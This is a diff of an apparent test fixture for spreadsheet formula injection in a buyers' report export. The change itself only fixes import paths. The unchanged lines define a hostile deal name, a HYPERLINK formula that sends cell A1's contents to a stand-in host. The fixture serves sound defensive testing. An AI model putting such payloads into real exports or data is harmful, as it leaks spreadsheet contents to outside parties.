@@ -2,8 +2,8 @@
 // purchases whose every text a buyer could have typed is built to break a spreadsheet made from the
 // buyers' report: formulas (=, +, -, @), a leading tab or carriage return, quotes, commas, semicolons
 // and line breaks. A report that keeps each as plain text in its own cell is safe to open.
-import type { Db } from './db';
-import { DAY, HOUR } from './dates';
+import type { Db } from '../db';
+import { DAY, HOUR } from '../dates';
 
 export const HOSTILE_DEAL_ID = 106;
 export const HOSTILE_DEAL_NAME = '=HYPERLINK("http://x.test/?"&A1;"قهوه")';
